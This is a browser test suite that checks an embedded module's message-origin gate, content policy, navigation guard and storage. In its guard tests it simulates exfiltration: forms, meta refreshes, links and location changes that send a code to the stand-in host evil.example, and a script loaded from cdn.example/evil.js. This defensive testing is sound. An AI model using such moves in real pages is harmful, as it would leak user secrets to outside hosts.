/*
 * Loads the built module in a real browser and checks from outside which messages it acts on and
 * what its page may load, open, post or store. The first suite serves a parent page at a chosen
 * origin, posts two start messages from it or a sibling frame, and compares the console lines and
 * the UI with what that origin should give. The second runs the module in the development host and
 * reads the posts and policy violations its spy collected. Both suites depend on order: init
 * scripts and routes go in before the page opens, because they affect only what loads afterwards.
 */
import type { ConsoleMessage, Frame, Page } from 'playwright-core';
import { afterEach, beforeEach, describe, expect, inject, it } from 'vitest';
import { openDevHost, useBrowser } from './support/devhost-fixture';

const API = 'com.qel.mobile.zentik_container.api';
const PAGE = 'com.qel.mobile.zentik_container.page';

/**
 * Runs in every frame before its scripts; in the module's frame it records every post to the host window
 * and every policy violation. The post spy is made in the module's realm, so the host still sees the module
 * window as the sender.
 */
function spyInModuleFrame(): void {
  // The init script also runs in the host page and other frames, so the path picks out the
  // module's document. The same check opens recordModuleTexts and withoutNavigationApi.
  if (!location.pathname.includes('/module/')) return;
  const posts: string[] = [];
  const violations: string[] = [];
  // Defined without writable, so a plain assignment by page code cannot replace the array, while
  // the closures below keep pushing to it and readSpies finds it by name.
  Object.defineProperty(window, '__posts', { value: posts });
  Object.defineProperty(window, '__violations', { value: violations });
  document.addEventListener('securitypolicyviolation', (event) => {
    violations.push(`${event.effectiveDirective} ${event.blockedURI}`);
  });
  const host = window.parent;
  // In a top-level window, parent is the window itself. Wrapping it would record the module's
  // posts to itself as posts to a host.
  if (host === window) return;
  const post = host.postMessage;
  host.postMessage = function (this: Window, message: unknown, target?: unknown, transfer?: Transferable[]) {
    // postMessage takes its target as a string or as an options object with targetOrigin. A call
    // with neither is recorded as "(none)", which the origin check in the flow test then rejects.
    const origin =
      typeof target === 'string' ? target : (target as { targetOrigin?: string } | undefined)?.targetOrigin;
    posts.push(String(origin ?? '(none)'));
    // Called with the host as its receiver, because the native method needs a window as this and a
    // bare call would go to the wrong one.
    return (post as (...args: unknown[]) => void).call(host, message, target, transfer);
  } as typeof window.postMessage;
}

type SpiedWindow = Window & { __posts: string[]; __violations: string[] };

/**
 * In the module's frame: every message text the module writes, so a test can answer by id. The parent is of
 * another origin here, so its postMessage cannot be wrapped; the module writes its texts with JSON.stringify.
 */
function recordModuleTexts(): void {
  if (!location.pathname.includes('/module/')) return;
  const texts: string[] = [];
  Object.defineProperty(window, '__texts', { value: texts });
  // The native function is held before the replacement goes in, since the wrapper would otherwise
  // call itself without end.
  const stringify = JSON.stringify;
  JSON.stringify = function (...args: Parameters<typeof JSON.stringify>) {
    const text = stringify(...args);
    // JSON.stringify returns undefined for inputs such as a function, hence the type check. The
    // prefix match relies on channel being the first key of a bridge message; with another key
    // order nothing would be recorded and startMessages would time out.
    if (typeof text === 'string' && text.startsWith('{"channel":')) texts.push(text);
    return text;
  } as typeof JSON.stringify;
}

function moduleFrame(page: Page): Frame {
  // Takes the first frame whose URL contains the module path. It does not wait, so call it once
  // the iframe has begun to load; the error is clearer than a later failure on undefined.
  const frame = page.frames().find((f) => f.url().includes('/module/'));
  if (!frame) throw new Error('no module frame');
  return frame;
}

/**
 * Keeps only the bridge's own lines, so other console output from the module does not upset the
 * exact counts below.
 */
const bridgeLines = (lines: readonly string[]) => lines.filter((line) => line.startsWith('mavBridge:'));

describe('the sender gate in the browser', () => {
  const browser = useBrowser();
  let lines: string[];

  // Requests still in flight when a test ends would fail their route handlers.
  afterEach(() => browser.page().unrouteAll({ behavior: 'ignoreErrors' }));

  beforeEach(async () => {
    lines = [];
    // Registered before harness navigates, because an init script does not run in documents that
    // are already open.
    await browser.page().context().addInitScript(recordModuleTexts);
    browser.page().on('console', (message: ConsoleMessage) => {
      // Filters by the script that logged, not by the frame, so lines logged by the harness page
      // stay out.
      if (message.location().url.includes('/module/')) lines.push(message.text());
    });
  });

  /**
   * A parent page at `parentOrigin` (served by the test, no DNS needed) that embeds the built module with
   * `hostOrigin`. `sandboxed` gives the parent the origin "null".
   */
  async function harness(parentOrigin: string, hostOrigin: string, sandboxed = false): Promise<Frame> {
    const page = browser.page();
    const base = inject('baseUrl');
    // The host origin goes to the module as a query value and must be encoded, as it contains a
    // colon and slashes. It is independent of parentOrigin, which is how the tests make the two
    // differ.
    const src = `${base}/module/index.html?platform=android&hostOrigin=${encodeURIComponent(hostOrigin)}`;
    await page.route(`${parentOrigin}/harness.html`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        headers: sandboxed ? { 'Content-Security-Policy': 'sandbox allow-scripts' } : {},
        body: `<!doctype html><title>harness</title><iframe id="m" title="module" src="${src}"></iframe>`,
      }),
    );
    // Through the test rather than the network: the browser keeps a public page from loading 127.0.0.1.
    // A sandboxed module fetches its scripts with the origin "null"; the test server is told to allow that.
    await page.route(`${base}/module/**`, async (route) => {
      // Fetches from the test server outside the page and hands the answer back with its own
      // headers. The CORS header is spread last, so it wins over one of the same name.
      const response = await route.fetch();
      const cors: Record<string, string> = sandboxed ? { 'access-control-allow-origin': '*' } : {};
      await route.fulfill({ response, headers: { ...response.headers(), ...cors } });
    });
    await page.goto(`${parentOrigin}/harness.html`);
    // goto resolves on the load event, which waits for the iframe in the markup, so the frame can
    // be found here without polling.
    const frame = moduleFrame(page);
    await frame.waitForLoadState('load');
    return frame;
  }

  /**
   * What a host would send to start the UI and open a page, posted to the module window: the reply carries
   * the id of the module's own getNativeConfig call, so only the sender can be why it is dropped.
   */
  async function startMessages(frame: Frame): Promise<string[]> {
    let id: unknown;
    // The module makes its getNativeConfig call some time after load, so this polls. Until the
    // call is recorded the type is "undefined"; once it is, the number stays in the outer id for
    // the reply below.
    await expect
      .poll(async () => {
        const texts = await frame.evaluate(() => [...(window as unknown as { __texts: string[] }).__texts]);
        const call = texts
          .map((t) => JSON.parse(t) as Record<string, unknown>)
          .find((m) => m.method === 'getNativeConfig');
        id = call?.id;
        return typeof id;
      })
      .toBe('number');
    // Two texts, a reply and a call, which is why each rejection test expects exactly two console
    // lines.
    return [
      JSON.stringify({ channel: API, type: 'reply', id, result: { code: '0', data: {} } }),
      JSON.stringify({
        channel: PAGE,
        type: 'call',
        id: 1,
        method: 'createPage',
        args: { uniqueId: 'p1', name: '/manageStore/list', arguments: {} },
      }),
    ];
  }

  async function postFromParent(page: Page, frame: Frame): Promise<void> {
    await page.evaluate(
      (texts) => {
        // Runs in the parent document, so the browser stamps the messages with the parent's window
        // and origin. The target "*" makes the browser deliver them whatever the module's origin
        // is, and leaves the decision to the module.
        const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
        for (const text of texts) module?.postMessage(text, '*');
      },
      await startMessages(frame),
    );
  }

  const uiStarted = (frame: Frame) => frame.evaluate(() => document.querySelector('.mav-app') !== null);

  // Without this case the tests below could pass because the messages are malformed. Here the same
  // two texts must start the UI and leave no dropped line.
  it('accepts the parent at the host origin (the control)', async () => {
    const frame = await harness('http://host.example', 'http://host.example');
    await postFromParent(browser.page(), frame);
    await expect.poll(() => uiStarted(frame)).toBe(true);
    expect(bridgeLines(lines)).toEqual([]);
  });

  it.each([
    ['a longer host', 'http://host.example.evil', 'http://host.example', false],
    ['another port', 'http://host.example:8080', 'http://host.example', false],
    ['another scheme', 'http://host.example', 'https://host.example', false],
    ['the origin "null" (a sandboxed parent)', 'http://host.example', 'http://host.example', true],
  ])(
    'ignores the parent at %s with one console line a message',
    async (_name, parentOrigin, hostOrigin, sandboxed) => {
      const frame = await harness(parentOrigin, hostOrigin, sandboxed);
      const origin = sandboxed ? 'null' : parentOrigin;
      await postFromParent(browser.page(), frame);
      // Waiting for both lines first means the pause below starts only after the module has
      // handled both messages.
      await expect.poll(() => bridgeLines(lines).length).toBe(2);
      expect(bridgeLines(lines)).toEqual([
        `mavBridge: dropped a message from origin "${origin}"`,
        `mavBridge: dropped a message from origin "${origin}"`,
      ]);
      // Give an accepted message time to act: nothing started.
      await new Promise((resolve) => setTimeout(resolve, 300));
      expect(await uiStarted(frame)).toBe(false);
      // Counted again after the pause, so a late third line fails the test too.
      expect(bridgeLines(lines)).toHaveLength(2);
    },
  );

  it('ignores another frame at the host origin with one console line a message', async () => {
    const frame = await harness('http://host.example', 'http://host.example');
    await browser.page().evaluate(
      (texts) => {
        // An iframe without a src holds about:blank, which inherits the parent's origin. The
        // origin check alone would therefore pass, and only the source window tells the two apart.
        const sibling = document.createElement('iframe');
        document.body.append(sibling);
        const module = (document.getElementById('m') as HTMLIFrameElement).contentWindow;
        // Same origin as the parent, but not the parent.
        const siblingEval = (sibling.contentWindow as unknown as { eval(code: string): unknown }).eval;
        // postMessage takes the sender from the realm of the calling function. Compiled by the
        // sibling's eval, this function belongs to the sibling; an ordinary arrow here would send
        // as the parent and be accepted.
        const postFromSibling = siblingEval(`(m, t) => m.postMessage(t, '*')`) as (
          m: unknown,
          t: string,
        ) => void;
        for (const text of texts) postFromSibling(module, text);
      },
      await startMessages(frame),
    );
    await expect.poll(() => bridgeLines(lines).length).toBe(2);
    expect(bridgeLines(lines)).toEqual([
      'mavBridge: dropped a message from another frame',
      'mavBridge: dropped a message from another frame',
    ]);
    await new Promise((resolve) => setTimeout(resolve, 300));
    expect(await uiStarted(frame)).toBe(false);
  });
});

describe('in the development host', () => {
  const browser = useBrowser();

  beforeEach(async () => {
    await browser.page().context().addInitScript(spyInModuleFrame);
  });

  async function readSpies(page: Page): Promise<{ posts: string[]; violations: string[] }> {
    // Copies the arrays out of the module's current document. A reload of the frame would start
    // both afresh.
    return moduleFrame(page).evaluate(() => {
      const spied = window as unknown as SpiedWindow;
      return { posts: [...spied.__posts], violations: [...spied.__violations] };
    });
  }

  it('runs the module and its animations under the policy, posting only to the host origin', async () => {
    const page = browser.page();
    const host = await openDevHost(page, { route: '/manageStore/list' });
    const module = host.module;
    await module.getByRole('heading', { name: '门店管理' }).waitFor();

    // A slow answer keeps the loading dialog, and its animation, on screen.
    await host.region('Merchant server').getByLabel('Delay per request (ms)').fill('1500');
    await host.region('Launcher').getByRole('button', { name: 'Open /manageStore/list' }).click();
    await module.getByRole('dialog', { name: '加载中' }).locator('.mav-lottie svg').waitFor();
    // Set back to zero so that the pages opened next do not wait for the slow answers too.
    await host.region('Merchant server').getByLabel('Delay per request (ms)').fill('0');
    await host.region('Launcher').getByRole('button', { name: 'Open /pop/shop/main' }).click();
    await module.locator('.net-image').first().waitFor();
    await host.region('Launcher').getByRole('button', { name: 'Open /manageStore/info' }).click();
    await module.getByRole('heading', { name: '门店信息' }).waitFor();

    const frame = moduleFrame(page);
    const policy = await frame.evaluate(
      () =>
        document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
    );
    // Turns "img-src 'self' http:" into the entry img-src with the values 'self' and http:.
    // Comparing as an object ignores the order of the directives but not that of the values, and
    // an added or dropped directive fails.
    const directives = new Map(
      policy
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .map(([name, ...values]) => [name, values]),
    );
    expect(Object.fromEntries(directives)).toEqual({
      'default-src': ["'self'"],
      'script-src': ["'self'"],
      'object-src': ["'none'"],
      'base-uri': ["'none'"],
      'form-action': ["'none'"],
      'img-src': ["'self'", 'http:', 'https:', 'data:'],
      'style-src': ["'self'"],
    });

    const { posts, violations } = await readSpies(page);
    expect(violations).toEqual([]);
    // Shows that the spy saw real traffic. The set below must then hold one origin only, so a
    // single post to "*" or "(none)" fails it.
    expect(posts.length).toBeGreaterThan(10);
    expect(new Set(posts)).toEqual(new Set([new URL(page.url()).origin]));
    expect(browser.errors()).toEqual([]);
  });

  /** An engine without the Navigation API (Chromium before 102): only the page's own layers remain. */
  function withoutNavigationApi(): void {
    // The property stays on window with the value undefined, so a plain "in" test still finds it.
    // That is why the check in the test also compares the value.
    if (location.pathname.includes('/module/'))
      Object.defineProperty(window, 'navigation', { value: undefined, configurable: true });
  }

  // What a script that got into the page could do, one move at a time, and the line each leaves.
  const FORM_POST = () => {
    const form = document.createElement('form');
    form.action = 'https://evil.example/steal';
    form.method = 'post';
    const code = document.createElement('input');
    code.name = 'code';
    code.value = '482913';
    form.append(code);
    document.body.append(form);
    // submit() fires no submit event, so a listener for that event would not notice this form.
    // FORM_GET clicks a button instead, which does fire it and puts the field into the query.
    form.submit();
  };
  const FORM_GET = () => {
    const form = document.createElement('form');
    form.action = 'https://evil.example/steal';
    form.innerHTML = '<input name="code" value="482913"><button>go</button>';
    document.body.append(form);
    form.querySelector('button')?.click();
  };
  const REFRESH_NOW = () =>
    document.head.insertAdjacentHTML(
      'beforeend',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/r?code=482913">',
    );
  // The meta arrives two levels deep, so the node added to the body is a div. A guard that looked
  // only at added nodes and not below them would miss it.
  const REFRESH_LATER = () => {
    const holder = document.createElement('div');
    holder.innerHTML = '<p><meta http-equiv="refresh" content="1; url=https://evil.example/late"></p>';
    document.body.append(holder);
  };
  const LINK_TOP = () => {
    const link = document.createElement('a');
    link.href = 'https://evil.example/top';
    link.target = '_top';
    document.body.append(link);
    link.click();
  };
  const LINK_HERE = () => {
    const link = document.createElement('a');
    link.href = 'https://evil.example/here';
    document.body.append(link);
    link.click();
  };
  const SCRIPT = () => void (location.href = 'https://evil.example/script');
  // Shared by both cases, since these moves are stopped in the page with or without the Navigation
  // API. A query is cut to "?…", which keeps the code out of the log.
  const REFRESH_LINES = [
    'navigation guard: took out a meta refresh to https://evil.example/r?…',
    'navigation guard: took out a meta refresh to https://evil.example/late',
    'navigation guard: stopped a link to https://evil.example/top (target _top)',
    'navigation guard: stopped a link to https://evil.example/here',
  ];

  // Playwright sends a move to the frame as source text, so it may use nothing from this scope.
  // The second case lists the form line once for two forms, as the log search below takes the
  // first match.
  it.each([
    [
      'with the Navigation API (Chromium)',
      true,
      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE, SCRIPT],
      [
        'navigation guard: stopped a navigation to https://evil.example/steal',
        'navigation guard: stopped a navigation to https://evil.example/steal?…',
        ...REFRESH_LINES,
        'navigation guard: stopped a navigation to https://evil.example/script',
      ],
    ],
    [
      // A script's own location change is then the native host's to refuse.
      'without it (as in Android WebViews before 102)',
      false,
      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE],
      ['content policy: blocked https://evil.example/steal (form-action)', ...REFRESH_LINES],
    ],
  ])(
    'keeps the module page where it is and lets no form leave, %s, telling the host each time',
    async (_name, navigationApi, moves, lines) => {
      const page = browser.page();
      if (!navigationApi) await page.context().addInitScript(withoutNavigationApi);
      const host = await openDevHost(page, { route: '/manageStore/list' });
      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
      // The route answers with a real page, so a move that got through would land and show up in
      // both this list and the URLs, without touching the network.
      const reached: string[] = [];
      await page.route('https://evil.example/**', async (route) => {
        reached.push(
          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
        );
        await route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' });
      });
      const frame = moduleFrame(page);
      expect(await frame.evaluate(() => 'navigation' in window && window.navigation !== undefined)).toBe(
        navigationApi,
      );
      const moduleUrl = frame.url();
      const hostUrl = page.url();
      for (const move of moves) {
        await frame.evaluate(move);
        // Time for a navigation to land, and longer than the one-second refresh after that move.
        await new Promise((resolve) => setTimeout(resolve, move === REFRESH_LATER ? 1_300 : 500));
        // All three are checked after each move, with the move's source as the message, so a
        // failure names the move that caused it.
        expect([page.url(), frame.url(), reached], move.toString()).toEqual([hostUrl, moduleUrl, []]);
      }
      const log = host.region('Log');
      for (const line of lines) await log.getByText(line, { exact: true }).first().waitFor();
      expect(await log.innerText()).not.toContain('482913');
      // The module still answers: the host's event reloads the list.
      await page.getByRole('button', { name: 'Send native_to_zentik_refresh_shop_manager' }).click();
      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
    },
  );

  it('blocks inline script, eval and scripts from elsewhere in the module page', async () => {
    const page = browser.page();
    await openDevHost(page, { route: '/manageStore/list' });
    const frame = moduleFrame(page);
    await frame.waitForLoadState('load');
    const outcome = await frame.evaluate(async () => {
      const win = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__inlineRan = true';
      document.head.append(inline);
      const remote = document.createElement('script');
      remote.src = 'https://cdn.example/evil.js';
      // The handlers are set before the script is appended, so neither event can be missed.
      const remoteOutcome = new Promise((resolve) => {
        remote.onerror = () => resolve('blocked');
        remote.onload = () => resolve('loaded');
      });
      document.head.append(remote);
      // A timer given a text compiles it, which the policy forbids like eval.
      (setTimeout as unknown as (code: string, ms: number) => number)('window.__timerRan = true', 0);
      await new Promise((resolve) => setTimeout(resolve, 50));
      return { inline: win.__inlineRan ?? false, remote: await remoteOutcome, eval: win.__timerRan ?? false };
    });
    expect(outcome).toEqual({ inline: false, remote: 'blocked', eval: false });
    // Violation events may arrive late and in another order, hence the poll and the sorting on
    // both sides. The policy sets only script-src, but the browser reports script elements under
    // the narrower script-src-elem.
    await expect
      .poll(() => frame.evaluate(() => [...(window as unknown as SpiedWindow).__violations].sort()))
      .toEqual(
        ['script-src-elem https://cdn.example/evil.js', 'script-src-elem inline', 'script-src eval'].sort(),
      );
  });

  it.each([
    ['the module page', '/devhost/index.html?route=/manageStore/list', '/module/index.html'],
    ['the conformance page', '/devhost/index.html?modulePage=conformance.html', '/module/conformance.html'],
  ])('prints one console line for each violation in %s', async (_name, url, framePath) => {
    const page = browser.page();
    const lines: string[] = [];
    page.on('console', (message) => {
      if (message.text().startsWith('content policy:')) lines.push(message.text());
    });
    await page.goto(new URL(url, inject('baseUrl')).href);
    await expect.poll(() => page.frames().some((f) => f.url().includes(framePath))).toBe(true);
    const frame = page.frames().find((f) => f.url().includes(framePath));
    // By the load event the page's own scripts have run, so its violation reporting is in place
    // before the blocked script is added.
    await frame?.waitForLoadState('load');
    await frame?.evaluate(() => {
      const remote = document.createElement('script');
      remote.src = 'https://cdn.example/evil.js';
      document.head.append(remote);
    });
    await expect
      .poll(() => lines)
      .toEqual(['content policy: blocked https://cdn.example/evil.js (script-src-elem)']);
  });

  it('leaves nothing stored in the module frame after the flows', async () => {
    const page = browser.page();
    const host = await openDevHost(page, { route: '/login/store/select', args: { fromType: '1' } });
    await host.module.getByText('鲜果优选（朝阳店）').click();
    await host.module.getByRole('button', { name: '确认选择' }).click();
    await host.region('Launcher').getByRole('button', { name: 'Open /manageStore/member/list' }).click();
    await host.module.getByRole('heading', { name: '门店成员' }).waitFor();
    await host.region('Launcher').getByRole('button', { name: 'Open /pop/shop/main' }).click();
    await host.module.locator('.net-image').first().waitFor();
    const stored = await moduleFrame(page).evaluate(async () => ({
      localStorage: localStorage.length,
      sessionStorage: sessionStorage.length,
      indexedDB: (await indexedDB.databases()).map((db) => db.name),
      caches: await caches.keys(),
      cookie: document.cookie,
    }));
    expect(stored).toEqual({ localStorage: 0, sessionStorage: 0, indexedDB: [], caches: [], cookie: '' });
    // document.cookie leaves out HttpOnly cookies, so the browser context is asked as well.
    expect(await page.context().cookies()).toEqual([]);
  });
});
